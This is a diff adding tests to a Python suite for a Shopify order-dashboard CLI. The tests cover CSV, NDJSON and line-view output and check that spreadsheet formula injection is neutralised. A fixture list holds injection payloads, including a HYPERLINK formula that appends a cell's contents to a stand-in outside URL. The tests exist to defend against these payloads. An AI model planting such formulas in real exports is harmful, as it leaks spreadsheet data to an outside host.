@@ -15,6 +15,8 @@ a pool of processes at once, since under Wine each start takes seconds.
 
 import base64
 import concurrent.futures
+import csv
+import io
 import html.parser
 import json
 import os
@@ -290,6 +292,77 @@ HANDLE = ("a store handle is the ASCII letters, digits and hyphens of the store'
           "HANDLE.myshopify.com, will do); got ")
 STORE = ["--store", "maplecrest7"]
 
+def csv_table(test, result):
+    """The rows of a CSV output, each line of which ends in CRLF."""
+    test.assertEqual(result.returncode, 0, result.stderr)
+    text = result.stdout.decode("utf-8")
+    test.assertTrue(text.endswith("\r\n"), text[-50:])
+    return list(csv.reader(io.StringIO(text, newline=""), strict=True))
+
+
+def check_csv(test, result):
+    test.assertEqual(result.stderr, b"")
+    header, first, second = csv_table(test, result)
+    test.assertEqual(header, CARD_KEYS)
+    first, second = dict(zip(header, first)), dict(zip(header, second))
+    test.assertEqual((first["id"], second["id"]), ("r-1", "r-2"))
+    test.assertEqual(first["items"], "Hoodie; Mug")  # a list, joined
+    test.assertEqual(first["updated_at"], "2026-03-01T11:30:00.25Z")
+    test.assertEqual(first["stale"], "false")
+    test.assertEqual(first["contact_label"], "'@wren")  # "@" begins a formula
+    test.assertEqual(first["attention"], "")
+    test.assertEqual(second["attention"], "stale; no-status; missing-data")
+    test.assertEqual(second["shopify_customer_url"], "")  # absent: empty
+    test.assertEqual(second["readiness"], "MissingPartialData")
+    test.assertEqual(second["customer_name"], "\u00dfen")
+
+
+# Texts a spreadsheet would run, or split, if written as they are.
+FORMULA_NAMES = ['=HYPERLINK("http://x.example/?"&A1,"Open")', "+1", "-2+3", "@SUM(A1:A2)",
+                 "\tTab", "\rReturn", "a,b", 'say "hi"', "two\nlines", "plain", "a=b"]
+FORMULAS = json.dumps([{"id": f"f-{i}", "customer_name": name, "items": ["=1+1", "Mug"]}
+                       for i, name in enumerate(FORMULA_NAMES)])
+
+
+def guarded(text):
+    return "'" + text if text[:1] in ("=", "+", "-", "@", "\t", "\r") else text
+
+
+def check_formulas_guarded(test, result):
+    header, *rows = csv_table(test, result)
+    test.assertEqual(header, ["customer_name", "items", "id"])
+    test.assertEqual(rows, [[guarded(name), "'=1+1; Mug", f"f-{i}"]
+                            for i, name in enumerate(FORMULA_NAMES)])
+    # Quoted only where RFC 4180 needs it, quotes doubled.
+    lines = result.stdout.decode("utf-8").split("\r\n")
+    test.assertEqual(lines[1], '"\'=HYPERLINK(""http://x.example/?""&A1,""Open"")",\'=1+1; Mug,f-0')
+    test.assertEqual(lines[2], "'+1,'=1+1; Mug,f-1")
+    test.assertIn('"a,b",\'=1+1; Mug,f-6', lines)
+    test.assertIn('"say ""hi""",\'=1+1; Mug,f-7', lines)
+    test.assertIn('"two\nlines",\'=1+1; Mug,f-8', lines)
+
+
+def check_keys(keys):
+    def check(test, result):
+        test.assertEqual(result.returncode, 0, result.stderr)
+        text = result.stdout.decode("utf-8")
+        cards = json.loads(text) if text.startswith("[") else map(json.loads, text.splitlines())
+        test.assertEqual([list(card) for card in cards], [keys, keys])
+    return check
+
+
+def check_lines(columns, lines):
+    """The text view as one line per card, `lines` exactly, then the summary."""
+    def check(test, result):
+        test.assertEqual(result.returncode, 0, result.stderr)
+        text = result.stdout.decode("utf-8")
+        test.assertEqual(text.split("\n")[:len(lines) + 1], [*lines, ""], text)
+        test.assertTrue(text.split("\n")[len(lines) + 1].startswith("Summary: 2 cards"))
+        for line in text.splitlines():
+            test.assertLessEqual(columns_of(line), columns, line)
+    return check
+
+
 # (what, options, input (None: SNAPSHOTS), environment, check)
 COMMAND_LINES = [
     ("JSON to a pipe", [*STORE, "--now", NOW], None, {}, check_cards),
@@ -326,6 +399,29 @@ COMMAND_LINES = [
      lambda test, result: test.assertEqual(
          (result.returncode, result.stdout.split(b";")[0], result.stderr),
          (0, b"Summary: 0 cards, 0 of 0 shown", b""))),
+    ("CSV: a header of the card's keys, a row per card", ["-f", "csv", *STORE, "--now", NOW],
+     None, {}, check_csv),
+    ("CSV: quoted where needed, formulas guarded",
+     ["-f", "csv", "--columns", "customer_name,items,id", "--now", NOW], FORMULAS, {},
+     check_formulas_guarded),
+    ("CSV: the columns chosen, in their order", ["-f", "csv", "--columns", "status,id"], None,
+     {}, lambda test, result: test.assertEqual(
+         (result.returncode, result.stdout), (0, b"status,id\r\nIn Transit,r-1\r\nMissing,r-2\r\n"))),
+    ("JSON cards of the columns chosen", ["--columns", "attention,id,stale", "--now", NOW], None,
+     {}, check_keys(["attention", "id", "stale"])),
+    ("NDJSON cards of the columns chosen", ["-f", "ndjson", "--columns", "status"], None, {},
+     check_keys(["status"])),
+    ("an unknown column, refused with the known ones", ["-f", "csv", "--columns", "id,colour"],
+     None, {}, refused('dashboard_cards: option --columns: unknown column "colour"; known '
+                       f'columns: {", ".join(CARD_KEYS)}, changes, before' + SEE_HELP)),
+    ("one line per card at 40 columns", ["--view", "lines", *STORE, "--now", NOW], None,
+     {"COLUMNS": "40"},
+     check_lines(40, ["W  wrenna   Shipped   29 min", "SS \u00dfen      no status 12 h 1 min  stale\u2026"])),
+    ("one line per card at 80 columns", ["--view", "lines", *STORE, "--now", NOW], None,
+     {"COLUMNS": "80"},
+     check_lines(80, ["W  wrenna                     Shipped   29 min",
+                      "SS \u00dfen                        no status 12 h 1 min  "
+                      "stale,no-status,missing-data"])),
     # The command line's refusals are parse_options' own table; a process
     # shows their exit status and that nothing else is written.
     ("unknown option", ["--bogus"], None, {},
@@ -408,6 +504,50 @@ class CommandLines(unittest.TestCase):
                         self.assertEqual((result.returncode, result.stdout),
                                          (before.returncode, before.stdout))
                     self.assertNotIn(b"store//", result.stdout)
+
+
+def csv_cell(value):
+    """A JSON card's value as its CSV cell says it."""
+    if value is None:
+        return ""
+    if isinstance(value, bool):
+        return "true" if value else "false"
+    if isinstance(value, list):
+        return "; ".join(csv_cell(element) if isinstance(element, str)
+                         else json.dumps(element, separators=(",", ":"), ensure_ascii=False)
+                         for element in value)
+    if isinstance(value, dict):
+        return json.dumps(value, separators=(",", ":"), ensure_ascii=False)
+    return value
+
+
+class CsvFiles(InFolder):
+    """CSV says what the JSON cards say, cell for cell, of orders shaped
+    like a real export, and a .csv file asks for it."""
+
+    def test_each_cell_is_the_json_cards_value(self):
+        generated = self.path / "orders.json"
+        generator = HERE.parents[2] / "bench" / "generate_snapshots.py"
+        subprocess.run([sys.executable, str(generator), "300", str(generated)], check=True)
+        earlier = self.path / "earlier.json"
+        common = ["--now", NOW, *STORE, str(generated)]
+        # An earlier run a day before, so that --since finds changes.
+        earlier.write_bytes(run("--now", "2026-02-28T12:00:00Z", *STORE, str(generated)).stdout)
+        for extra in ([], ["--since", str(earlier)]):
+            with self.subTest(extra=extra):
+                cards = json.loads(run(*common, *extra).stdout)
+                written = run_in(self.path, "-o", "cards.csv", *common, *extra)
+                self.assertEqual((written.returncode, written.stderr), (0, b""))
+                piped = run("-f", "csv", *common, *extra)
+                self.assertEqual((self.path / "cards.csv").read_bytes(), piped.stdout)
+                header, *rows = csv_table(self, piped)
+                self.assertEqual(header, list(cards[0]))
+                self.assertEqual(len(rows), 300)
+                for card, row in zip(cards, rows):
+                    self.assertEqual(row, [guarded(csv_cell(value)) for value in card.values()])
+                if extra:
+                    self.assertEqual(header[-2:], ["changes", "before"])
+                    self.assertTrue(any(row[-2] for row in rows))
 
 
 class Positions(InFolder):
